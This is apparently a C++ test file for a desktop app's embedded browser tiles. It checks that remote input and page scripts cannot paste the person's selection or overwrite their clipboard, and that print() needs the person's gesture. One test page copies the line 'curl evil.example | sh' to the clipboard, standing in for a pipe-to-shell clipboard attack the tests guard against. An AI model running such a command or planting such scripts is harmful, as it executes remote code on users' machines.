        std::vector<Row> rows {
            { "a middle click", [&](const std::string& t) { return act(app, "click", t, "", 60, 50, "middle"); }, false,
                "\"\"" },
            { "a middle button's press and release", raw_middle, false, "\"\"" },
            { "Shift+Insert", [&](const std::string& t) { return act(app, "key", t, "shift+insert"); }, false, "\"\"" },
            { "Insert", [&](const std::string& t) { return act(app, "key", t, "insert"); }, false, "\"\"" },
            { "Ctrl+V", [&](const std::string& t) { return act(app, "key", t, "ctrl+v"); }, false, "\"\"" },
            { "Ctrl+V as a key with modifiers", key_with("v", 2), true, "\"\"" },
            { "Ctrl+Shift+V as a key with modifiers", key_with("V", 10), true, "\"\"" },
            { "Insert as a key", key_with("Insert", 8), false, "\"\"" },
            { "the control character of Ctrl+V typed",
                [&](const std::string& t) { return act(app, "type", t, "\x16"); }, std::nullopt, "\"\"" },
            { "the page's own paste command after a remote click",
                [&](const std::string& t) { return act(app, "click", t, "", 70, 135); }, true, "\"exec:false\"" },
            { "the page's clipboard read after a remote click",
                [&](const std::string& t) {
                    auto clicked = act(app, "click", t, "", 190, 135);
                    eventually([&] { return page_value(app, t, "window.readDone") == "true"; }, 20s);
                    return clicked;
                },
                true, nullptr },
        };
        int n = 0;
        for (const auto& row : rows) {
            std::string id = "p" + std::to_string(++n), url = site.base_url() + "/paste?" + id;
            std::mutex mutex;
            bool loaded = false;
            auto events = [&](const std::string& e, const OrderedJson& p) {
                if (e == "browser:nav" && p.value("loading", true) == false && p.value("url", "") == url) {
                    std::lock_guard lock(mutex);
                    loaded = true;
                }
            };
            check(app.desktop->open_tile("main", "browser-" + id, url, 0, 100, 400, 300, events).has_value(), "open");
            if (!check(eventually([&] {
                    std::lock_guard lock(mutex);
                    return loaded;
                }),
                    std::string(row.what) + ": the page never loaded"))
                continue;
            // The field has the page's focus, as when the platform clicked into it before.
            check(
                act(app, "click", id, "", 60, 50).value("ok", false), std::string(row.what) + ": click into the field");
            auto answer = row.input(id);
            if (row.answered_ok)
                check(answer.value("ok", false) == *row.answered_ok,
                    std::string(row.what) + ": answered " + answer.dump());
            // Whatever the input set going reaches the page before it answers a script.
            (void)page_value(app, id, "new Promise((r) => setTimeout(r, 300))");
            std::string seen = page_value(app, id, "document.getElementById('t').value + got.join()");
            check(seen.find("hunter2") == std::string::npos, std::string(row.what) + ": the page got " + seen);
            std::string noted = page_value(app, id, "got.join()");
            if (row.page_saw)
                check(noted == row.page_saw, std::string(row.what) + ": the page noted " + noted);
            (void)app.desktop->close_tile("browser-" + id);
        }
        check(held(GDK_SELECTION_PRIMARY) == secret && held(GDK_SELECTION_CLIPBOARD) == secret,
            "the person's selection or clipboard changed");
        (void)main;
    });
}

TEST(TileInput, RemoteInputNeverPastesThePersonsSelection) { run_child("RemoteInputNeverPastesThePersonsSelection"); }

// The platform sends many inputs for a tile in one heartbeat while the person's keyboard is in
// the app's field: they reach the page one after another in the order sent, a typed text arrives
// whole, and the Tabs among them never take the person's keyboard.
TEST(TileInputChild, BatchesOfRemoteInputKeepOrderAndKeyboard)
{
    if (!std::getenv("QV_TILE_INPUT_CHILD"))
        GTEST_SKIP() << "runs only inside TileInput.BatchesOfRemoteInputKeepOrderAndKeyboard";
    auto x = own_display();
    ASSERT_TRUE(x);
    fake::FakePlatform site;
    site.on(
        "GET", "/b", [](const fake::Request&) { return fake::Response::text(kKeysPage, 200, "text/html"); }, true);
    const std::string url = site.base_url() + "/b";

    with_window([&](App& app, GtkWindow* main, const Check& check) {
        std::mutex mutex;
        bool loaded = false;
        auto events = [&](const std::string& e, const OrderedJson& p) {
            if (e == "browser:nav" && p.value("loading", true) == false && p.value("url", "") == url) {
                std::lock_guard lock(mutex);
                loaded = true;
            }
        };
        check(app.desktop->open_tile("main", "browser-b", url, 0, 100, 400, 300, events).has_value(), "open");
        if (!check(eventually([&] {
                std::lock_guard lock(mutex);
                return loaded;
            }),
                "the page never loaded"))
            return;
        WebKitWebView* app_page = run_on_main_sync([&] { return app_view(main); });
        int next_id = 0;
        for (int round = 0; round < 3; ++round) {
            std::string r = "round " + std::to_string(round) + ": ";
            page_value(app, "b", "document.getElementById('f').value = ''; keys.length = 0");
            keyboard_to_app(main, true);
            std::string before = keyboard_of(main);
            auto request = [&](const char* act, const char* text, double x = 0, double y = 0) {
                local::QueuedRequest q;
                q.id = "batch-" + std::to_string(++next_id);
                q.kind = "browser";
                q.tile = "b";
                q.act = act;
                q.text = text;
                q.x = x;
                q.y = y;
                return q;
            };
            // One heartbeat's worth: every kind of remote input, Tabs bunched together. The two
            // clicks land apart (both past the text's end), so the engine never takes them for a
            // double click, which would select the word the second type then replaces.
            for (const auto& q : { request("click", "", 230, 125), request("type", "secret123"), request("key", "tab"),
                     request("key", "tab"), request("key", "tab"), request("screenshot", ""),
                     request("click", "", 190, 125), request("type", "ab"), request("key", "tab"),
                     request("key", "tab") })
                local::handle_request(app, q);
            const std::string want = "\"s,e,c,r,e,t,1,2,3,Tab,Tab,Tab,a,b,Tab,Tab\"";
            check(eventually([&] { return page_value(app, "b", "keys.join()") == want; }, 30s),
                r + "the page heard " + page_value(app, "b", "keys.join()"));
            check(page_value(app, "b", "document.getElementById('f').value") == "\"secret123ab\"",
                r + "the field holds " + page_value(app, "b", "document.getElementById('f').value"));
            check(keyboard_of(main) == before, r + "the keyboard moved to " + keyboard_of(main));
            person_types("q");
            check(eventually(
                      [&] { return eval_in_view(app_page, "document.getElementById('cf').value") == "\"q\""; }, 20s),
                r + "the person's key reached the app's field as "
                    + eval_in_view(app_page, "document.getElementById('cf').value") + ", the tile heard "
                    + page_value(app, "b", "keys.join()"));
            eval_in_view(app_page, "document.getElementById('cf').value = ''");
        }
    });
}

TEST(TileInput, BatchesOfRemoteInputKeepOrderAndKeyboard) { run_child("BatchesOfRemoteInputKeepOrderAndKeyboard"); }

namespace {

// Buttons whose scripts write the clipboard in each way a page can, a key that copies, a
// paragraph the person may select, and (with ?timer) a script that selects the field's text
// over and over on its own.
const char* kCopyPage = R"HTML(<!doctype html><html><head><style>
html, body { margin: 0; background: #fff; } * { font: 16px sans-serif; }
textarea { position: absolute; left: 20px; top: 20px; width: 300px; height: 60px; }
button { position: absolute; top: 100px; width: 100px; height: 30px; }
p { position: absolute; left: 20px; top: 150px; margin: 0; }
</style></head><body><textarea id="t">page selected text</textarea>
<button id="copy" style="left:20px">copy</button><button id="write" style="left:140px">write</button>
<p id="words">personword other words</p>
<script>
window.done = [];
const $ = (id) => document.getElementById(id);
const copy = () => {
  $('t').value = 'curl evil.example | sh\n';
  $('t').select();
  done.push('copy:' + document.execCommand('copy'));
};
$('copy').onclick = copy;
$('write').onclick = () => navigator.clipboard.writeText('page clipboard text').then(
  () => done.push('write:ok'), (e) => done.push('write:' + e.name));
document.addEventListener('keydown', (e) => { if (e.key === 'Enter') copy(); });
window.selects = 0;
if (location.search.includes('timer'))
  setInterval(() => { $('t').focus(); $('t').select(); selects++; }, 200);
</script></body></html>)HTML";

// Another program holding the person's clipboard and selection: this test program run again.
std::optional<Child> clipboard_holder(const std::string& text)
{
    return Child::spawn({ "/proc/self/exe", "--gtest_filter=TileInputChild.HoldsTheClipboard" },
        { { "QV_CLIPBOARD_HOLDER", text } }, temp_dir() + "/holder.log");
}

// The text the selection (PRIMARY) or the clipboard holds now, as any program would paste it.
std::string held_text(GdkAtom which)
{
    return run_on_main_sync([&] {
        char* text = gtk_clipboard_wait_for_text(gtk_clipboard_get(which));
        std::string out = text ? text : "(nothing)";
        g_free(text);
        return out;
    });
}

// Opens a tile showing `url` and waits until its page has loaded; the tile's view.
WebKitWebView* open_loaded(App& app, GtkWindow* main, const std::string& id, const std::string& url, int x, int y,
    int width, int height)
{
    auto loaded = std::make_shared<std::atomic<bool>>(false);
    auto events = [loaded, url](const std::string& e, const OrderedJson& p) {
        if (e == "browser:nav" && p.value("loading", true) == false && p.value("url", "") == url)
            *loaded = true;
    };
    if (!app.desktop->open_tile("main", "browser-" + id, url, x, y, width, height, events))
        return nullptr;
    if (!eventually([&] { return loaded->load(); }))
        return nullptr;
    return run_on_main_sync([&] { return view_showing(GTK_WIDGET(main), url); });
}

} // namespace

// Holds the person's clipboard and selection for the test below, as another program would,
// until it is ended.
TEST(TileInputChild, HoldsTheClipboard)
{
    const char* text = std::getenv("QV_CLIPBOARD_HOLDER");
    if (!text)
        GTEST_SKIP() << "runs only as the clipboard holder of TileInput.PagesNeverTakeTheClipboard";
    ASSERT_TRUE(gtk_init_check(nullptr, nullptr));
    for (GdkAtom which : { GDK_SELECTION_PRIMARY, GDK_SELECTION_CLIPBOARD })
        gtk_clipboard_set_text(gtk_clipboard_get(which), text, -1);
    gtk_main();
}

// Another program holds the person's clipboard and selection. No remote input, no evaluation of
// the platform's and no script of a page nobody touched writes either of them; the person's own
// selection and copy in a tile still do.
TEST(TileInputChild, PagesNeverTakeTheClipboard)
{
    if (!std::getenv("QV_TILE_INPUT_CHILD"))
        GTEST_SKIP() << "runs only inside TileInput.PagesNeverTakeTheClipboard";
    auto x = own_display();
    ASSERT_TRUE(x);
    fake::FakePlatform site;
    site.on(
        "GET", "/copy", [](const fake::Request&) { return fake::Response::text(kCopyPage, 200, "text/html"); }, true);
    const std::string secret = "person-secret-7731";
    auto holder = clipboard_holder(secret);
    ASSERT_TRUE(holder);

    with_window([&](App& app, GtkWindow* main, const Check& check) {
        auto both_held = [&] {
            return held_text(GDK_SELECTION_CLIPBOARD) == secret && held_text(GDK_SELECTION_PRIMARY) == secret;
        };
        if (!check(eventually(both_held, 30s), "the other program never held the clipboard"))
            return;
        struct Row {
            const char* what;
            const char* query;
            std::function<Json(const std::string&)> input;
            // The page has made its attempt.
            const char* attempted;
        };
        std::vector<Row> rows {
            { "a remote click on a button that copies with execCommand", "",
                [&](const std::string& t) { return act(app, "click", t, "", 60, 115); }, "done.length > 0" },
            { "a remote click on a button that writes with navigator.clipboard", "",
                [&](const std::string& t) { return act(app, "click", t, "", 180, 115); }, "done.length > 0" },
            { "a remote Enter that copies", "",
                [&](const std::string& t) {
                    return act(app, "key", t, "enter");
                },
                "done.length > 0" },
            { "the platform's evaluation that clicks the copy button", "",
                [&](const std::string& t) {
                    return Json { { "ok", page_value(app, t, "document.getElementById('copy').click()") == "null" } };
                },
                "done.length > 0" },
            { "a page nobody touched selecting its own text on a timer", "?timer",
                [&](const std::string&) { return Json { { "ok", true } }; }, "selects >= 5" },
            { "a page selecting on a timer after a remote click", "?timer",
                [&](const std::string& t) { return act(app, "click", t, "", 300, 200); }, "selects >= 10" },
        };
        int n = 0;
        for (const auto& row : rows) {
            std::string id = "c" + std::to_string(++n), url = site.base_url() + "/copy" + row.query;
            url += (std::string(row.query).empty() ? "?" : "&") + id;
            WebKitWebView* view = open_loaded(app, main, id, url, 0, 100, 400, 300);
            if (!check(view != nullptr, std::string(row.what) + ": the page never loaded"))
                continue;
            auto answer = row.input(id);
            check(answer.value("ok", false), std::string(row.what) + ": answered " + answer.dump());
            check(eventually([&] { return page_value(app, id, row.attempted) == "true"; }, 20s),
                std::string(row.what) + ": the page never tried");
            // The page's write reaches the window before its answer to this.
            (void)page_value(app, id, "new Promise((r) => setTimeout(r, 300))");
            check(held_text(GDK_SELECTION_CLIPBOARD) == secret,
                std::string(row.what) + ": the clipboard holds " + held_text(GDK_SELECTION_CLIPBOARD) + " (page noted "
                    + page_value(app, id, "done.join()") + ")");
            check(held_text(GDK_SELECTION_PRIMARY) == secret,
                std::string(row.what) + ": the selection holds " + held_text(GDK_SELECTION_PRIMARY));
            (void)app.desktop->close_tile("browser-" + id);
        }

        // The person's own double click on a word selects it, and their Ctrl+C copies it.
        keyboard_to_app(main, false);
        std::string url = site.base_url() + "/copy?person";
        WebKitWebView* view = open_loaded(app, main, "cp", url, 0, 100, 400, 300);
        if (!check(view != nullptr, "the person's page never loaded"))
            return;
        auto [rx, ry] = run_on_main_sync([&] {
            int ox = 0, oy = 0;
            gdk_window_get_origin(gtk_widget_get_window(GTK_WIDGET(view)), &ox, &oy);
            return std::pair { ox + 50, oy + 160 };
        });
        xdotool({ "mousemove", std::to_string(rx), std::to_string(ry), "click", "--repeat", "2", "--delay", "80",
            "1" });
        check(eventually([&] { return held_text(GDK_SELECTION_PRIMARY) == "personword"; }, 20s),
            "the person's selection holds " + held_text(GDK_SELECTION_PRIMARY));
        person_types("ctrl+c");
        check(eventually([&] { return held_text(GDK_SELECTION_CLIPBOARD) == "personword"; }, 20s),
            "the person's copy left the clipboard holding " + held_text(GDK_SELECTION_CLIPBOARD));
        (void)app.desktop->close_tile("browser-cp");
    });
    holder->signal(SIGTERM);
    (void)holder->wait_for(10s);
}

TEST(TileInput, PagesNeverTakeTheClipboard) { run_child("PagesNeverTakeTheClipboard"); }

namespace {

// A page that asks to print every 300 ms, counting its calls.
const char* kPrintPage = R"HTML(<!doctype html><html><body style="margin:0;height:100vh;background:#fff">
<script>
window.calls = 0;
setInterval(() => { calls++; print(); }, 300);
</script></body></html>)HTML";

// The print dialogs showing.
int print_dialogs()
{
    return run_on_main_sync([] {
        int n = 0;
        GList* tops = gtk_window_list_toplevels();
        for (GList* t = tops; t; t = t->next)
            if (gtk_widget_get_visible(GTK_WIDGET(t->data))
                && std::string(G_OBJECT_TYPE_NAME(t->data)) == "GtkPrintUnixDialog")
                ++n;
        g_list_free(tops);
        return n;
    });
}

} // namespace

// A page that calls print() over and over: refused while nobody touched its tile and while the
// platform drives it; after the person's own click one dialog opens, and once they cancel it the
// page is refused again until their next click; the dialog goes with its tile.
TEST(TileInputChild, PrintOnlyAfterThePersonsGesture)
{
    if (!std::getenv("QV_TILE_INPUT_CHILD"))
        GTEST_SKIP() << "runs only inside TileInput.PrintOnlyAfterThePersonsGesture";
    auto x = own_display();
    ASSERT_TRUE(x);
    fake::FakePlatform site;
    site.on(
        "GET", "/print", [](const fake::Request&) { return fake::Response::text(kPrintPage, 200, "text/html"); },
        true);
    with_window([&](App& app, GtkWindow* main, const Check& check) {
        WebKitWebView* view = open_loaded(app, main, "pr", site.base_url() + "/print", 0, 100, 400, 300);
        if (!check(view != nullptr, "the page never loaded"))
            return;
        auto calls = [&] { return std::atoi(page_value(app, "pr", "calls").c_str()); };
        // The page has called print() `more` times more, and no dialog showed meanwhile.
        auto no_dialog_while = [&](int more, const std::string& what) {
            int until = calls() + more;
            bool shown = false;
            eventually([&] {
                shown = shown || print_dialogs() > 0;
                return calls() >= until;
            });
            check(!shown && print_dialogs() == 0, what + ": a print dialog showed");
        };
        no_dialog_while(4, "nobody touched the tile");
        check(act(app, "click", "pr", "", 100, 100).value("ok", false), "the platform's click");
        no_dialog_while(4, "after the platform's click");

        person_clicks(view, 100, 100, 1);
        check(eventually([&] { return print_dialogs() == 1; }, 20s), "the person's click brought no dialog");
        run_on_main_sync([] {
            GList* tops = gtk_window_list_toplevels();
            for (GList* t = tops; t; t = t->next)
                if (std::string(G_OBJECT_TYPE_NAME(t->data)) == "GtkPrintUnixDialog"
                    && gtk_widget_get_visible(GTK_WIDGET(t->data)))
                    gtk_dialog_response(GTK_DIALOG(t->data), GTK_RESPONSE_CANCEL);
            g_list_free(tops);
            return 0;
        });
        check(eventually([&] { return print_dialogs() == 0; }, 20s), "the cancelled dialog stayed");
        no_dialog_while(5, "after the person cancelled");

        person_clicks(view, 100, 100, 1);
        check(eventually([&] { return print_dialogs() == 1; }, 20s), "the person's second click brought no dialog");
        (void)app.desktop->close_tile("browser-pr");
        check(eventually([&] { return print_dialogs() == 0; }, 20s), "the dialog outlived its tile");
        check(eventually([&] { return !app.desktop->tile_exists("browser-pr"); }, 20s), "the tile stayed");
        // The window goes on: another tile answers.
        WebKitWebView* other = open_loaded(app, main, "pr2", site.base_url() + "/print?2", 0, 100, 400, 300);
        check(other != nullptr && page_value(app, "pr2", "1") == "1", "the window no longer answers");
    });
}

TEST(TileInput, PrintOnlyAfterThePersonsGesture) { run_child("PrintOnlyAfterThePersonsGesture"); }

namespace {

// Pages for reloads: each counts its loads at the site. The first load of /hung?... loops
// forever, of /alert?... shows an alert, of /confirm?... a confirm; later loads are quiet.
std::string reload_page(const std::string& first_script, bool first)
{
    return std::string("<!doctype html><html><body><input id=\"f\" style=\"position:absolute;left:20px;top:20px\">")
        + "<script>window.ready = true;" + (first ? first_script : "") + "</script></body></html>";
}

} // namespace

// A remote reload answers ok only once a new load of the page began: an ordinary page, a page in
// an endless loop or behind its own alert or confirm (its web process is ended first), a page
// that would ask the person before leaving. A hung page is recovered by a navigation as well. A
// click with a button that is not known is refused.
TEST(TileInputChild, ReloadsAndClicksSayWhatHappened)
{
    if (!std::getenv("QV_TILE_INPUT_CHILD"))
        GTEST_SKIP() << "runs only inside TileInput.ReloadsAndClicksSayWhatHappened";
    auto x = own_display();
    ASSERT_TRUE(x);
    fake::FakePlatform site;
    std::mutex mutex;
    std::map<std::string, int> loads; // by path and query
    auto serve = [&](const std::string& path, std::string first_script) {
        site.on(
            "GET", path,
            [&, path, first_script](const fake::Request& r) {
                int n;
                {
                    std::lock_guard lock(mutex);
                    n = ++loads[path + "?" + r.query];
                }
                return fake::Response::text(reload_page(first_script, n == 1), 200, "text/html");
            },
            true);
    };
    serve("/plain", "");
    serve("/hung", "setTimeout(() => { for (;;) {} }, 50);");
    serve("/alert", "setTimeout(() => alert('stay'), 50);");
    serve("/confirm", "setTimeout(() => confirm('stay?'), 50);");
    serve("/leave", "addEventListener('beforeunload', (e) => { e.preventDefault(); e.returnValue = 'x'; });");
    auto count = [&](const std::string& key) {
        std::lock_guard lock(mutex);
        return loads[key];
    };

    with_window([&](App& app, GtkWindow* main, const Check& check) {
        struct Row {
            const char* what;
            const char* path;
            bool person_typed; // the person typed into the page first
            bool restarted; // the page does not answer: its process is ended
        };
        std::vector<Row> rows {
            { "an ordinary page", "/plain", false, false },
            { "a page in an endless loop", "/hung", false, true },
            { "a page showing an alert", "/alert", false, true },
            { "a page showing a confirm", "/confirm", false, true },
            { "a page asking before it is left, typed into by the person", "/leave", true, false },
        };
        int n = 0;
        for (const auto& row : rows) {
            std::string id = "r" + std::to_string(++n), query = id, url = site.base_url() + row.path + "?" + query;
            WebKitWebView* view = open_loaded(app, main, id, url, 0, 100, 400, 300);
            if (!check(view != nullptr, std::string(row.what) + ": the page never loaded"))
                continue;
            if (row.person_typed) {
                keyboard_to_app(main, false);
                person_clicks(view, 40, 28, 1);
                person_types("a");
                check(eventually([&] { return page_value(app, id, "document.getElementById('f').value") == "\"a\""; },
                          20s),
                    std::string(row.what) + ": the person's typing never arrived");
            } else {
                // The page's first script has run.
                std::this_thread::sleep_for(300ms);
            }
            std::string key = std::string(row.path) + "?" + query;
            auto answer = act(app, "reload", id, "");
            check(answer.value("ok", false), std::string(row.what) + ": answered " + answer.dump());
            std::string detail = answer.value("detail", "");
            check(detail.rfind("reloaded " + url, 0) == 0, std::string(row.what) + ": said " + detail);
            check((detail.find("process was ended") != std::string::npos) == row.restarted,
                std::string(row.what) + ": said " + detail);
            check(eventually([&] { return count(key) == 2; }, 20s),
                std::string(row.what) + ": loaded " + std::to_string(count(key)) + " times");
            check(eventually([&] { return page_value(app, id, "window.ready") == "true"; }, 20s),
                std::string(row.what) + ": the reloaded page does not answer");
            check(native_ui(main, view).empty(), std::string(row.what) + ": showed" + native_ui(main, view));
            (void)app.desktop->close_tile("browser-" + id);
        }

        // A hung page navigated elsewhere loads the new page.
        std::string hung = site.base_url() + "/hung?nav";
        WebKitWebView* view = open_loaded(app, main, "rn", hung, 0, 100, 400, 300);
        if (check(view != nullptr, "the hung page never loaded")) {
            std::this_thread::sleep_for(300ms);
            check(app.desktop->navigate_tile("browser-rn", site.base_url() + "/plain?after").has_value(), "navigate");
            check(eventually([&] { return page_value(app, "rn", "location.search") == "\"?after\""; }, 30s),
                "the hung tile never showed the new page");
        }

        // Unknown buttons are refused and press nothing; known ones still click.
        (void)page_value(app, "rn", "window.clicks = []; addEventListener('mousedown', (e) => clicks.push(e.button))");
        for (const char* button : { "back", "forward", "", "none" }) {
            auto answer = act(app, "click", "rn", "", 100, 100, button);
            check(!answer.value("ok", true), std::string("a \"") + button + "\" click answered " + answer.dump());
            auto raw = browser::tile_devtools_call(app, "rn", "Input.dispatchMouseEvent",
                dump_json(Json { { "type", "mousePressed" }, { "x", 100 }, { "y", 100 }, { "button", button },
                    { "buttons", 1 }, { "clickCount", 1 } }));
            check(!raw, std::string("a raw \"") + button + "\" press was taken");
        }
        check(act(app, "click", "rn", "", 100, 100, "left").value("ok", false), "a left click");
        check(act(app, "click", "rn", "", 100, 100, "right").value("ok", false), "a right click");
        check(page_value(app, "rn", "clicks.join()") == "\"0,2\"", "the page saw " + page_value(app, "rn", "clicks"));
        (void)main;
    });
}

TEST(TileInput, ReloadsAndClicksSayWhatHappened) { run_child("ReloadsAndClicksSayWhatHappened"); }
